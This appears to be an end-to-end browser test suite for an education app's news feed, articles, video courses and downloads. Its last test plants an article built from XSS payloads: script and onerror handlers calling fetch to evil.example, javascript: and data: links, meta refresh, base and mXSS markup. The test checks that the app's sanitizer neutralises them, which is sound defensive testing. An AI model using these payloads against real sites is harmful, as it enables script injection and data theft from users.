/*
 * Walks through the reading side of the app in Chromium: the news feed, single articles, courses
 * and downloads. The tests lean on content the server already holds when it starts, so titles and
 * counts are written out as expected values. Each test has a journey of its own and ends by
 * requiring that the browser collected no errors. Two of them write to the database before opening
 * the app, one to reorder the categories and one to plant an article full of hostile markup. The
 * locators at the top tie each lookup to one screen by its route.
 */
import { afterEach, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { frontTitle, startJourney, type Journey } from './support/journey.js';

/**
 * More than one screen can be in the page at a time, so lookups start from the section of one
 * route. Otherwise a class used on two screens would match both.
 */
const screen = (page: Page, route: string) => page.locator(`section[data-route="${route}"]`);
const NEWS = 'pages/dongtai/index';
const cards = (page: Page) => screen(page, NEWS).locator('.news-card__title');
/**
 * Takes a selector for the bar because the feed has two that share the class `news-bar`. The upper
 * one is picked as `.news-bar:not(.news-bar--sub)`, since plain `.news-bar` would match both and
 * textContent throws on two matches.
 */
const current = (page: Page, bar: string) =>
  screen(page, NEWS).locator(`${bar} .news-bar__entry--current`).textContent();

/** Scrolls the front screen to its end, as a member's thumb does. */
async function scrollToEnd(page: Page, route: string) {
  // The frame's body scrolls, not the window. Its height is measured at the time of the call, so
  // each call reaches the end of what has been loaded so far.
  await screen(page, route)
    .locator('.page-frame__body')
    .evaluate((body) => body.scrollTo({ top: body.scrollHeight }));
}

describe('news, articles, downloads and courses in Chromium', () => {
  let journey: Journey | undefined;
  afterEach(async () => {
    await journey?.close();
    journey = undefined;
  });

  it('News tab: switch category and sub-category, scroll for the next page, read an article, come back', async () => {
    // Four articles a page make the steps countable: 4 cards at first, 8 after one scroll.
    journey = await startJourney({ pageSize: 4 });
    const { page } = journey;
    await journey.open(NEWS);
    await expect.poll(() => current(page, '.news-bar:not(.news-bar--sub)')).toContain('校园动态');
    expect(await current(page, '.news-bar--sub')).toContain('学院要闻');
    await expect.poll(() => cards(page).count()).toBe(4);

    // Comes after the wait for four cards; scrolling a list that is still empty would go nowhere.
    await scrollToEnd(page, NEWS);
    await expect.poll(() => cards(page).count()).toBe(8);
    // Counting starts at 0, so this is the fifth card and the first of the second page. It shows
    // that the new page was added below the old one.
    expect(await cards(page).nth(4).textContent()).toBe('学校获评“终身学习示范单位”');

    await screen(page, NEWS).getByRole('button', { name: '学生风采' }).click();
    // The whole list is compared, so the eight cards of the previous category have to be gone, not
    // merely pushed down.
    await expect
      .poll(() => cards(page).allTextContents())
      .toEqual([
        '志愿者服务队走进社区敬老院',
        '校园十佳歌手决赛落幕',
        '学员摄影社团秋季采风',
        '篮球联赛：理工学院卫冕冠军',
      ]);
    await screen(page, NEWS).getByRole('button', { name: '通知公告' }).click();
    await expect.poll(() => current(page, '.news-bar--sub')).toContain('教务通知');
    // Category 5's cards go without pictures.
    await expect.poll(() => cards(page).count()).toBe(3);
    expect(await screen(page, NEWS).locator('.news-card__picture').count()).toBe(0);

    await cards(page).first().click();
    await expect.poll(() => frontTitle(page).textContent()).toBe('详情');
    const article = screen(page, 'pages/dongtai/detail');
    await expect.poll(() => article.locator('.article__title').textContent()).toBe('关于秋季学期选课的通知');
    expect(await article.locator('.article__meta').textContent()).toContain('类目:教务通知');
    await page.goBack();
    await expect.poll(() => frontTitle(page).textContent()).toBe('动态');
    // Read once, without polling: after the step back the feed has to be as it was left, with its
    // three cards.
    expect(await cards(page).count()).toBe(3);

    // An address typed in naming a tab lands on that tab, the pushed screens closed.
    await cards(page).first().click();
    await expect.poll(() => frontTitle(page).textContent()).toBe('详情');
    // Changing only the hash does not reload the page, so the running app has to close the article
    // itself.
    await page.evaluate(() => (window.location.hash = '#/pages/course/index'));
    await expect.poll(() => frontTitle(page).textContent()).toBe('视频课程');
    // A count of 0 means the article's section has been removed, not just hidden behind the tab.
    expect(await page.locator('section[data-route="pages/dongtai/detail"]').count()).toBe(0);
    expect(journey.errors).toEqual([]);
  });

  it('category 17 shows article 143 inline', async () => {
    journey = await startJourney();
    const { page } = journey;
    await journey.open(NEWS);
    await screen(page, NEWS).getByRole('button', { name: '学校简介' }).click();
    const inline = screen(page, NEWS).locator('.news-inline');
    await expect.poll(() => inline.locator('h3').first().textContent()).toBe('办学特色');
    expect(await cards(page).count()).toBe(0);
    // Its picture loads from the server and fits the screen.
    const picture = inline.locator('img').first();
    // naturalWidth is 0 until an image has loaded and stays 0 if loading fails, so a larger value
    // proves that the picture arrived.
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
    // The drawn width is measured here, not the file's own, which may well be larger.
    expect(await picture.evaluate((img) => img.getBoundingClientRect().width)).toBeLessThanOrEqual(390);
    expect(journey.errors).toEqual([]);
  });

  it("Home's menu opens the news feed on its category", async () => {
    journey = await startJourney();
    const { page, server } = journey;
    // Not the first category, so the feed shows it because it was asked for.
    await server.db.kysely.updateTable('news_categories').set({ sort: 100 }).where('id', '=', 2).execute();
    await journey.open();
    await page.locator('.home-menu__entry', { hasText: '校园动态' }).click();
    await expect.poll(() => frontTitle(page).textContent()).toBe('动态');
    await expect.poll(() => current(page, '.news-bar:not(.news-bar--sub)')).toContain('校园动态');
    await expect.poll(() => cards(page).first().textContent()).toBe('语言学院举办第十届英语演讲比赛');
    expect(journey.errors).toEqual([]);
  });

  it("the login screen's agreement link shows article 188", async () => {
    journey = await startJourney();
    const { page } = journey;
    // An init script runs before the page's own scripts on each load, so the app finds the entry
    // at its very first read. Setting it after opening would be too late for that.
    await page.addInitScript(() => window.localStorage.setItem('tongzhi', '1'));
    await journey.open('pages/member/login/login');
    await screen(page, 'pages/member/login/login').getByText('用户协议及隐私声明').click();
    const article = screen(page, 'pages/dongtai/detail');
    await expect.poll(() => article.locator('.article__title').textContent()).toBe('用户协议及隐私声明');
    expect(await article.locator('.rich-text').textContent()).toContain(
      '注册或登录即表示您已阅读并同意本协议',
    );
    expect(journey.errors).toEqual([]);
  });

  it("Home's course card opens the course, whose video has a playable source", async () => {
    journey = await startJourney();
    const { page } = journey;
    await journey.open();
    await page.locator('.home-course').first().click();
    await expect.poll(() => frontTitle(page).textContent()).toBe('课程详情');
    const video = screen(page, 'pages/course/detail').locator('video');
    // A readyState of 1 means the metadata is known. Before that the duration is NaN and the
    // comparison below would fail.
    await expect.poll(() => video.evaluate((v: HTMLVideoElement) => v.readyState)).toBeGreaterThanOrEqual(1);
    // The duration is rounded because encoded videos are seldom exact: 5.96 and 6.04 seconds both
    // count as 6. `paused` shows that opening the course does not start the video.
    expect(
      await video.evaluate((v: HTMLVideoElement) => ({
        paused: v.paused,
        controls: v.controls,
        inline: v.playsInline,
        poster: v.poster !== '',
        duration: Math.round(v.duration),
      })),
    ).toEqual({ paused: true, controls: true, inline: true, poster: true, duration: 6 });
    const detail = screen(page, 'pages/course/detail');
    expect(await detail.textContent()).toContain('课程标题:英语口语进阶：日常交流与演讲');
    // Its lessons in order, the first in the player, and its description as rich text.
    const lessons = detail.locator('.course-detail__lesson-title');
    // Number and title come from separate markup, so runs of white space are reduced to one space
    // before comparing: '1\n  课程导学' becomes '1 课程导学'.
    expect((await lessons.allTextContents()).map((text) => text.replace(/\s+/g, ' ').trim())).toEqual([
      '1 课程导学',
      '2 核心内容精讲',
      '3 练习与答疑',
    ]);
    expect(await lessons.first().getAttribute('aria-current')).toBe('true');
    expect(await detail.locator('.course-detail__description .rich-text').textContent()).toContain(
      '从情景对话到公开演讲',
    );

    // A chosen speed plays now and stays with the device: the next course opens at it.
    await detail.getByRole('button', { name: '1.5×' }).click();
    expect(await video.evaluate((v: HTMLVideoElement) => v.playbackRate)).toBe(1.5);

    // The chosen lesson goes into the player, at the chosen speed.
    const firstSource = await video.evaluate((v: HTMLVideoElement) => v.currentSrc);
    await lessons.nth(1).click();
    // The source is awaited before readyState, since the first lesson's video is already at 1 or
    // more and would satisfy the second wait at once.
    await expect.poll(() => video.evaluate((v: HTMLVideoElement) => v.currentSrc)).not.toBe(firstSource);
    await expect.poll(() => video.evaluate((v: HTMLVideoElement) => v.readyState)).toBeGreaterThanOrEqual(1);
    // A media element falls back to its default rate when it loads another source, so 1.5 here
    // means the app carried the speed over. The new lesson waits to be started, too.
    expect(await video.evaluate((v: HTMLVideoElement) => [v.paused, v.playbackRate])).toEqual([true, 1.5]);
    expect(await lessons.nth(1).getAttribute('aria-current')).toBe('true');
    // The last lesson's document downloads and opens.
    await detail.getByRole('button', { name: /下载资料/ }).click();
    await expect.poll(() => page.locator('.van-toast__text').textContent()).toBe('下载成功');
    // One step back is enough to reach Home, because choosing a lesson adds no screen of its own.
    await page.goBack();
    await page.locator('.home-course').nth(1).click();
    await expect.poll(() => frontTitle(page).textContent()).toBe('课程详情');
    const next = screen(page, 'pages/course/detail').locator('video');
    await expect.poll(() => next.evaluate((v: HTMLVideoElement) => v.readyState)).toBeGreaterThanOrEqual(1);
    expect(await next.evaluate((v: HTMLVideoElement) => v.playbackRate)).toBe(1.5);
    // The button has to agree with the player: a restored rate with no button pressed would
    // mislead the member.
    expect(
      await screen(page, 'pages/course/detail')
        .getByRole('button', { name: '1.5×' })
        .getAttribute('aria-pressed'),
    ).toBe('true');
    expect(journey.errors).toEqual([]);
  });

  it('the downloads list opens a document with "下载成功"', async () => {
    journey = await startJourney();
    const { page, context } = journey;
    await journey.open();
    await page.locator('.home-menu__entry', { hasText: '资料下载' }).click();
    await expect.poll(() => frontTitle(page).textContent()).toBe('资料下载');
    const documents = screen(page, 'pages/dongtai/down').locator('.downloads-card');
    await expect.poll(() => documents.count()).toBe(3);
    // Both waits are set up before the click and awaited after it. Set up later, they could miss a
    // response or a window that came quickly.
    const fetched = page.waitForResponse((response) => response.url().includes('/files/'));
    const viewer = context.waitForEvent('page');
    await documents.first().click();
    const response = await fetched;
    expect([response.status(), response.headers()['content-type']]).toEqual([200, 'application/pdf']);
    await expect.poll(() => page.locator('.van-toast__text').textContent()).toBe('下载成功');
    // A `blob:` address shows that the app fetched the document itself and opened its own copy,
    // rather than sending the new window to the server.
    expect((await viewer).url()).toMatch(/^blob:/);
    expect(journey.errors).toEqual([]);
  });

  it('a hostile article runs no script and sends no request to a foreign host', async () => {
    journey = await startJourney();
    const { page, server } = journey;
    // The article's `published_at` is set one second before this, so it lies in the past by the
    // time the app asks for it.
    const now = Date.now();
    // Straight into the database, past the server's own cleaning: the app's must hold alone.
    const { id } = await server.db.kysely
      .insertInto('news_articles')
      .values({
        category_id: 3,
        title: '恶意文章',
        content: [
          '<p>正文</p>',
          '<script>window.hacked = "script"; fetch("https://evil.example/script")</script>',
          '<img src="missing.png" onerror="window.hacked = \'onerror\'; fetch(\'https://evil.example/onerror\')">',
          '<a id="bad" href="javascript:window.hacked=\'link\'">点我</a>',
          '<iframe src="https://evil.example/frame"></iframe>',
          '<form action="https://evil.example/form"><input name="pwd"></form>',
          '<svg><script>window.hacked = "svg"</script><image href="https://evil.example/svg.png"></image></svg>',
          '<style>body { background: url(https://evil.example/style.png) }</style>',
          '<div style="position:fixed;inset:0;background:url(https://evil.example/fixed.png)">盖住</div>',
          '<object data="https://evil.example/object"></object>',
          // And more: the ways a page loads or runs something without a script element.
          '<meta http-equiv="refresh" content="0;url=https://evil.example/meta">',
          '<base href="https://evil.example/">',
          '<link rel="stylesheet" href="https://evil.example/link.css"><link rel="prefetch" href="https://evil.example/prefetch">',
          '<img srcset="https://evil.example/srcset.png 2x" src="data:image/svg+xml,<svg onload=alert(1)>">',
          '<video poster="https://evil.example/poster.png"><source src="https://evil.example/v.mp4"></video>',
          '<a href="data:text/html,<script>alert(1)</script>">数据链接</a>',
          '<math><mtext><table><mglyph><style><img src=x onerror="window.hacked=\'mxss\'">',
          '<p style="width:5000px;margin-left:-2000px;position:relative;top:-900px">越界</p>',
          '<table style="width:4000px"><tr><td>宽表</td></tr></table>',
          '<embed src="https://evil.example/embed"><noscript><img src="https://evil.example/noscript.png"></noscript>',
        ].join(''),
        published_at: now - 1000,
        created_at: now,
      })
      .returning('id')
      .executeTakeFirstOrThrow();
    const foreign: string[] = [];
    // Attached before the article is opened, so that requests made while it loads are caught as
    // well. Only the journey's server and `blob:` addresses count as the app's own.
    page.on('request', (request) => {
      if (!request.url().startsWith(server.url) && !request.url().startsWith('blob:'))
        foreign.push(request.url());
    });
    let dialogs = 0;
    // Once a page has a dialog listener, an open dialog blocks it until it is answered; without
    // the dismissal a stray alert would hang the test instead of being counted.
    page.on('dialog', (dialog) => {
      dialogs += 1;
      void dialog.dismiss();
    });

    await journey.open(`pages/dongtai/detail?id=${id}`);
    const article = screen(page, 'pages/dongtai/detail');
    await expect.poll(() => article.locator('.article__title').textContent()).toBe('恶意文章');
    // The first link is the one with the `javascript:` address, which would set `window.hacked` if
    // it still worked.
    await article.locator('.rich-text a').first().click();
    // There is no event to wait for when nothing should happen, so late handlers and requests get
    // 300 ms to show themselves.
    await page.waitForTimeout(300);
    // The planted scripts write different words, such as 'onerror' or 'mxss', so a failure tells
    // which of them ran.
    expect(await page.evaluate(() => (window as unknown as { hacked?: string }).hacked)).toBeUndefined();
    // Compared as a pair so that a failure prints the foreign addresses themselves.
    expect([foreign, dialogs]).toEqual([[], 0]);
    expect(
      await article.locator('.rich-text').locator('iframe, form, svg, script, style, object').count(),
    ).toBe(0);
    // Nothing leaves the article's box sideways or upwards (a wide table scrolls inside it).
    const box = await article.locator('.rich-text').boundingBox();
    // Returns the tags of elements that stick out above the article or to its left, with 1 px
    // allowed for rounding. The paragraph 5000 px wide with a margin of -2000 px would, in a box
    // starting at 16, reach from -1984 to 3016 and be listed. Elements without width are ignored,
    // and overhang on the right is not measured.
    const escaped = await article.locator('.rich-text').evaluate((root) => {
      const outer = root.getBoundingClientRect();
      return [...root.querySelectorAll('*')]
        .map((element) => ({ tag: element.tagName, rect: element.getBoundingClientRect() }))
        .filter(
          ({ rect }) =>
            rect.width > 0 &&
            (rect.top < outer.top - 1 || (rect.left < outer.left - 1 && rect.right > outer.left)),
        )
        .map(({ tag }) => tag);
    });
    // A null box means the article is not visible. Its elements would then have no width, and the
    // empty list below would prove nothing.
    expect(box).not.toBeNull();
    expect(escaped).toEqual([]);
    // Searched in the whole page, head included, because a `base` or `meta` element there would
    // affect the app and not just the article.
    expect(await page.locator('base[href*="evil"], meta[http-equiv], link[href*="evil"]').count()).toBe(0);
    // Neither the clicked link nor the refresh has led away from the article.
    expect(await frontTitle(page).textContent()).toBe('详情');
    expect(journey.errors).toEqual([]);
  });
});
